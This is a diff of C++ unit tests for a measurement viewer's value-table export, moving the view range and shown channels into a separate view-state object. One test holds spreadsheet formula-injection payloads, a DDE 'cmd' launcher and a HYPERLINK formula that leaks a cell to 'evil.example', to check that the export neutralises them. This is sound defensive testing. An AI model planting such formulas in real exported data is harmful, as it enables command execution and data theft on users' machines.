@@ -18,8 +18,9 @@ TDateTime Base() {
 }
 
 // `samples` samples one second apart; one channel per name, all shown; the view over everything.
-void Fill(TRecording& rec, int samples, std::initializer_list<const char*> names, char code = 'B') {
+void Fill(TRecording& rec, TViewState& view, int samples, std::initializer_list<const char*> names, char code = 'B') {
     rec.ClearRecording();
+    view.ForgetRecording();
     rec.TimeAxis.resize(std::size_t(samples));
     for (int i = 0; i < samples; ++i) rec.TimeAxis[std::size_t(i)] = Base() + i / 86400.0;
     int k = 0;
@@ -27,12 +28,12 @@ void Fill(TRecording& rec, int samples, std::initializer_list<const char*> names
         auto ch = std::make_unique<TKanal>(QString::fromUtf8(name), code);
         ch->SetSampleCount(samples);
         for (int i = 0; i < samples; ++i) ch->WriteSamples().Values()[std::size_t(i)] = float(i % 100) + float(k);
-        rec.ChannelShown[std::size_t(k++)] = true;
+        view.ChannelShown[std::size_t(k++)] = true;
         rec.Channels.push_back(std::move(ch));
     }
     rec.Comments = {{QString(), 0}};  // the viewer's unused first entry
-    rec.ViewFrom = 0;
-    rec.ViewTo = samples - 1;
+    view.ViewFrom = 0;
+    view.ViewTo = samples - 1;
 }
 
 void Comment(TRecording& rec, const char* text, int sample) {
@@ -50,45 +51,47 @@ TValueTableSettings Plain(TValueKind kind = TValueKind::Maximum) {
 
 TEST(ValueTable, IntervalAroundAComment) {
     TRecording rec;
-    Fill(rec, 2000, {"X"});
+    TViewState view;
+    Fill(rec, view, 2000, {"X"});
     Comment(rec, "Cat 1000", 1000);
-    TValueTable t = BuildTable(rec, Plain());
+    TValueTable t = BuildTable(rec, view, Plain());
     ASSERT_EQ(t.Events.size(), 1u);
     EXPECT_EQ(t.Events[0].FirstSample, 997) << "3 s before the comment";
     EXPECT_EQ(t.Events[0].LastSample, 1000) << "the sample nearest to 0.1 s before it";
     EXPECT_EQ(t.Events[0].RowText, QStringLiteral("Cat 1000"));
 
     // The current value needs no duration: one sample.
-    t = BuildTable(rec, Plain(TValueKind::Current));
+    t = BuildTable(rec, view, Plain(TValueKind::Current));
     EXPECT_EQ(t.Events[0].FirstSample, 997);
     EXPECT_EQ(t.Events[0].LastSample, 997);
 
     // A window reaching out of the view ends at the view's edge, never outside the samples.
-    rec.ViewFrom = 999;
-    t = BuildTable(rec, Plain());
+    view.ViewFrom = 999;
+    t = BuildTable(rec, view, Plain());
     EXPECT_EQ(t.Events[0].FirstSample, 999);
     EXPECT_EQ(t.Events[0].LastSample, 1000);
     TValueTableSettings late = Plain();
     late.Delay = 100;
-    rec.ViewFrom = 0;
-    rec.ViewTo = 1010;
-    t = BuildTable(rec, late);
+    view.ViewFrom = 0;
+    view.ViewTo = 1010;
+    t = BuildTable(rec, view, late);
     EXPECT_EQ(t.Events[0].FirstSample, 1010);
     EXPECT_EQ(t.Events[0].LastSample, 1010);
 }
 
 TEST(ValueTable, NearestSampleInViewPrefersTheEarlierOfTwo) {
     TRecording rec;
-    Fill(rec, 10, {"X"});
+    TViewState view;
+    Fill(rec, view, 10, {"X"});
     for (int i = 0; i < 10; ++i) rec.TimeAxis[std::size_t(i)] = 100 + i;  // exact halves
-    rec.ViewFrom = 2;
-    rec.ViewTo = 7;
-    EXPECT_EQ(NearestSampleInView(rec, 104.5), 4);
-    EXPECT_EQ(NearestSampleInView(rec, 104.6), 5);
-    EXPECT_EQ(NearestSampleInView(rec, 0), 2);
-    EXPECT_EQ(NearestSampleInView(rec, 1000), 7);
+    view.ViewFrom = 2;
+    view.ViewTo = 7;
+    EXPECT_EQ(NearestSampleInView(rec, view, 104.5), 4);
+    EXPECT_EQ(NearestSampleInView(rec, view, 104.6), 5);
+    EXPECT_EQ(NearestSampleInView(rec, view, 0), 2);
+    EXPECT_EQ(NearestSampleInView(rec, view, 1000), 7);
     rec.ClearRecording();
-    EXPECT_EQ(NearestSampleInView(rec, Base()), -1);
+    EXPECT_EQ(NearestSampleInView(rec, view, Base()), -1);
 }
 
 TEST(ValueTable, ValueKindsKeepTheSign) {
@@ -135,7 +138,8 @@ TEST(ValueTable, NumberFormatByMagnitude) {
 
 TEST(ValueTable, HeaderRowsAndQuoting) {
     TRecording rec;
-    Fill(rec, 200, {"X", "Y"});
+    TViewState view;
+    Fill(rec, view, 200, {"X", "Y"});
     rec.Channels[0]->WriteSamples().Values().assign(200, 12.3f);
     rec.Channels[1]->WriteSamples().Values().assign(200, 0.045f);
     Comment(rec, "Cliving room", 100);
@@ -144,7 +148,7 @@ TEST(ValueTable, HeaderRowsAndQuoting) {
     const QString date = DefaultDateTimeText(rec.TimeAxis[97]);
 
     // Tab and decimal comma: the header's first item and the date-time are quoted.
-    TValueTable t = BuildTable(rec, s);
+    TValueTable t = BuildTable(rec, view, s);
     ASSERT_EQ(t.Lines.size(), 2);
     EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\"\tX\tY"));
     EXPECT_EQ(t.Lines[1], u'"' + date + QStringLiteral("\"\t12,30\t0,04500\t\"Cliving room\""));
@@ -152,7 +156,7 @@ TEST(ValueTable, HeaderRowsAndQuoting) {
 
     // Comma as both separators: every value with decimals is quoted.
     s.FieldSeparator = u',';
-    t = BuildTable(rec, s);
+    t = BuildTable(rec, view, s);
     EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\",X,Y"));
     EXPECT_EQ(t.Lines[1], u'"' + date + QStringLiteral("\",\"12,30\",\"0,04500\",\"Cliving room\""));
 
@@ -160,7 +164,7 @@ TEST(ValueTable, HeaderRowsAndQuoting) {
     rec.Comments.SetText(rec.Comments.size() - 1, QStringLiteral("Csay \"hi\";x"));
     s.FieldSeparator = u';';
     s.DecimalSeparator = u'.';
-    t = BuildTable(rec, s);
+    t = BuildTable(rec, view, s);
     EXPECT_TRUE(t.Lines[1].endsWith(QStringLiteral(";12.30;0.04500;\"Csay \"\"hi\"\";x\"")));
 
     EXPECT_EQ(JoinTableLine({QString()}, u';'), QStringLiteral("\"\""));
@@ -169,16 +173,17 @@ TEST(ValueTable, HeaderRowsAndQuoting) {
 
 TEST(ValueTable, NoEventsNoChannelsDeletedComments) {
     TRecording rec;
-    Fill(rec, 100, {"X"});
-    TValueTable t = BuildTable(rec, Plain());
+    TViewState view;
+    Fill(rec, view, 100, {"X"});
+    TValueTable t = BuildTable(rec, view, Plain());
     EXPECT_EQ(t.Lines, QStringList{QStringLiteral("\"Datum Uhrzeit\"\tX")});
     EXPECT_EQ(t.Caption, Msg(MsgId::Values));
     EXPECT_FALSE(t.MultiPointOffered);
 
     Comment(rec, "", 50);  // a deleted entry
     Comment(rec, "Cone", 60);
-    rec.ChannelShown[0] = false;
-    t = BuildTable(rec, Plain());
+    view.ChannelShown[0] = false;
+    t = BuildTable(rec, view, Plain());
     ASSERT_EQ(t.Lines.size(), 2) << "the viewer's first entry and deleted ones are no events";
     EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\""));
     EXPECT_EQ(t.Lines[1], u'"' + DefaultDateTimeText(rec.TimeAxis[57]) + QStringLiteral("\"\tCone"));
@@ -186,21 +191,22 @@ TEST(ValueTable, NoEventsNoChannelsDeletedComments) {
 
     TValueTableSettings none = Plain();
     none.Source = TEventSource::None;
-    EXPECT_TRUE(BuildTable(rec, none).Lines.isEmpty());
+    EXPECT_TRUE(BuildTable(rec, view, none).Lines.isEmpty());
 
     rec.ClearRecording();
-    t = BuildTable(rec, Plain());
+    t = BuildTable(rec, view, Plain());
     EXPECT_EQ(t.Lines, QStringList{QStringLiteral("\"Datum Uhrzeit\"")}) << "no samples: the header only";
 }
 
 TEST(ValueTable, RowsFollowTheView) {
     TRecording rec;
-    Fill(rec, 1000, {"X"});
+    TViewState view;
+    Fill(rec, view, 1000, {"X"});
     for (int s : {100, 300, 500, 700}) Comment(rec, "Cp", s);
-    EXPECT_EQ(BuildTable(rec, Plain()).Events.size(), 4u);
-    rec.ViewFrom = 200;
-    rec.ViewTo = 600;
-    const TValueTable t = BuildTable(rec, Plain());
+    EXPECT_EQ(BuildTable(rec, view, Plain()).Events.size(), 4u);
+    view.ViewFrom = 200;
+    view.ViewTo = 600;
+    const TValueTable t = BuildTable(rec, view, Plain());
     ASSERT_EQ(t.Events.size(), 2u);
     EXPECT_EQ(t.Events[0].LastSample, 300);
     EXPECT_EQ(t.Caption, QStringLiteral("2 ") + Msg(MsgId::Values));
@@ -209,10 +215,11 @@ TEST(ValueTable, RowsFollowTheView) {
 TEST(ValueTable, MultiPointOfferedForFourSixOrNineRows) {
     for (int rows = 3; rows <= 10; ++rows) {
         TRecording rec;
-        Fill(rec, 1200, {"X", "E"});
+        TViewState view;
+        Fill(rec, view, 1200, {"X", "E"});
         rec.Channels[1]->SetUnitCode('E');
         for (int r = 0; r < rows; ++r) Comment(rec, "Cp", 100 + 100 * r);
-        const TValueTable t = BuildTable(rec, Plain(TValueKind::Current));
+        const TValueTable t = BuildTable(rec, view, Plain(TValueKind::Current));
         const bool offered = rows == 4 || rows == 6 || rows == 9;
         EXPECT_EQ(t.MultiPointOffered, offered) << rows;
         const std::vector<TTablePointSet> sets = TablePointSets(rec, t);
@@ -234,17 +241,18 @@ TEST(ValueTable, MultiPointOfferedForFourSixOrNineRows) {
 
 TEST(ValueTable, AudioCommentsAsEvents) {
     TRecording rec;
-    Fill(rec, 600, {"X"});
+    TViewState view;
+    Fill(rec, view, 600, {"X"});
     Comment(rec, "Cone", 10);
     auto w = ReadWaveFile(kavtest::DataPath(QStringLiteral("io/0003.WAV")), rec.TimeAxis[300]);
     ASSERT_GT(w->EndTime, w->StartTime);
     w->EndTime = rec.TimeAxis[310];
     rec.AudioComments.push_back(std::move(w));
-    EXPECT_EQ(ChooseEventSource(rec), TEventSource::Comment) << "a tie keeps the comments";
+    EXPECT_EQ(ChooseEventSource(rec, view), TEventSource::Comment) << "a tie keeps the comments";
     auto w2 = ReadWaveFile(kavtest::DataPath(QStringLiteral("io/0003.WAV")), rec.TimeAxis[400]);
     w2->EndTime = rec.TimeAxis[420];
     rec.AudioComments.push_back(std::move(w2));
-    EXPECT_EQ(ChooseEventSource(rec), TEventSource::AudioBegin);
+    EXPECT_EQ(ChooseEventSource(rec, view), TEventSource::AudioBegin);
 
     TValueTableSettings s = Plain(TValueKind::Current);
     s.Delay = 0;
@@ -254,26 +262,27 @@ TEST(ValueTable, AudioCommentsAsEvents) {
     } cases[] = {{TEventSource::AudioBegin, 300}, {TEventSource::AudioMiddle, 305}, {TEventSource::AudioEnd, 310}};
     for (const auto& c : cases) {
         s.Source = c.source;
-        const TValueTable t = BuildTable(rec, s);
+        const TValueTable t = BuildTable(rec, view, s);
         ASSERT_EQ(t.Events.size(), 2u);
         EXPECT_EQ(t.Events[0].FirstSample, c.first);
         EXPECT_EQ(t.Events[0].RowText, QStringLiteral("0003.WAV")) << "the file name without its directory";
     }
     // An audio comment overlapping the view's start counts; one ending before it does not.
-    rec.ViewFrom = 305;
-    EXPECT_EQ(BuildTable(rec, s).Events.size(), 2u);
-    rec.ViewFrom = 311;
-    EXPECT_EQ(BuildTable(rec, s).Events.size(), 1u);
+    view.ViewFrom = 305;
+    EXPECT_EQ(BuildTable(rec, view, s).Events.size(), 2u);
+    view.ViewFrom = 311;
+    EXPECT_EQ(BuildTable(rec, view, s).Events.size(), 1u);
 }
 
 // A channel name or comment that a spreadsheet would run as a formula stays text when the table
 // is pasted; negative values stay numbers.
 TEST(ValueTable, FormulasInNamesAndCommentsStayText) {
     TRecording rec;
-    Fill(rec, 10, {"=cmd|' /C calc'!A0"});
+    TViewState view;
+    Fill(rec, view, 10, {"=cmd|' /C calc'!A0"});
     rec.Channels[0]->WriteSamples().Values().assign(10, -2.0f);
     Comment(rec, "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", 5);
-    const TValueTable t = BuildTable(rec, Plain(TValueKind::Current));
+    const TValueTable t = BuildTable(rec, view, Plain(TValueKind::Current));
     ASSERT_EQ(t.Lines.size(), 2);
     EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\"\t\"'=cmd|' /C calc'!A0\""));
     EXPECT_TRUE(t.Lines[1].endsWith(QStringLiteral("\t-2.00000\t\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"")))
@@ -285,31 +294,33 @@ TEST(ValueTable, FormulasInNamesAndCommentsStayText) {
 // hand-over to the multi-point evaluation takes the same order.
 TEST(ValueTable, EventsInTimeOrderNotCreationOrder) {
     TRecording rec;
-    Fill(rec, 1200, {"X"});
+    TViewState view;
+    Fill(rec, view, 1200, {"X"});
     Comment(rec, "Cthird", 700);
     Comment(rec, "Cfirst", 100);
     Comment(rec, "Cfourth", 900);
     Comment(rec, "Csecond", 400);
     Comment(rec, "Csame place, later", 400);
-    EXPECT_EQ(CommentsByTime(rec), (std::vector<int>{2, 4, 5, 1, 3}));
-    const TValueTable t = BuildTable(rec, Plain(TValueKind::Current));
+    EXPECT_EQ(CommentsByTime(rec, view), (std::vector<int>{2, 4, 5, 1, 3}));
+    const TValueTable t = BuildTable(rec, view, Plain(TValueKind::Current));
     ASSERT_EQ(t.Events.size(), 5u);
     const char* texts[] = {"Cfirst", "Csecond", "Csame place, later", "Cthird", "Cfourth"};
     for (std::size_t j = 0; j < 5; ++j) EXPECT_EQ(t.Events[j].RowText, QLatin1String(texts[j])) << j;
     EXPECT_TRUE(t.Lines[1].endsWith(QStringLiteral("Cfirst")));
 
     rec.Comments.SetText(rec.Comments.size() - 1, {});  // four rows: offered to the multi-point evaluation, by time
-    const TValueTable four = BuildTable(rec, Plain(TValueKind::Current));
+    const TValueTable four = BuildTable(rec, view, Plain(TValueKind::Current));
     const std::vector<TTablePointSet> sets = TablePointSets(rec, four);
     ASSERT_EQ(sets.size(), 1u);
     EXPECT_EQ(sets[0].Values, (std::vector<double>{97, 97, 97, 97}));
     // Values that tell the rows apart: sample % 100 three seconds before 100, 400, 700, 900.
     rec.Channels[0]->WriteSamples().Values()[97] = 1, rec.Channels[0]->WriteSamples().Values()[397] = 2, rec.Channels[0]->WriteSamples().Values()[697] = 3, rec.Channels[0]->WriteSamples().Values()[897] = 4;
-    EXPECT_EQ(TablePointSets(rec, BuildTable(rec, Plain(TValueKind::Current)))[0].Values, (std::vector<double>{1, 2, 3, 4}));
+    EXPECT_EQ(TablePointSets(rec, BuildTable(rec, view, Plain(TValueKind::Current)))[0].Values, (std::vector<double>{1, 2, 3, 4}));
 
     // Audio comments likewise by their time.
     TRecording audio;
-    Fill(audio, 600, {"X"});
+    TViewState audioView;
+    Fill(audio, audioView, 600, {"X"});
     for (int at : {400, 300}) {
         auto w = ReadWaveFile(kavtest::DataPath(QStringLiteral("io/0003.WAV")), audio.TimeAxis[std::size_t(at)]);
         w->EndTime = audio.TimeAxis[std::size_t(at + 10)];
@@ -318,7 +329,7 @@ TEST(ValueTable, EventsInTimeOrderNotCreationOrder) {
     TValueTableSettings s = Plain(TValueKind::Current);
     s.Source = TEventSource::AudioBegin;
     s.Delay = 0;
-    const TValueTable a = BuildTable(audio, s);
+    const TValueTable a = BuildTable(audio, audioView, s);
     ASSERT_EQ(a.Events.size(), 2u);
     EXPECT_EQ(a.Events[0].FirstSample, 300);
     EXPECT_EQ(a.Events[1].FirstSample, 400);
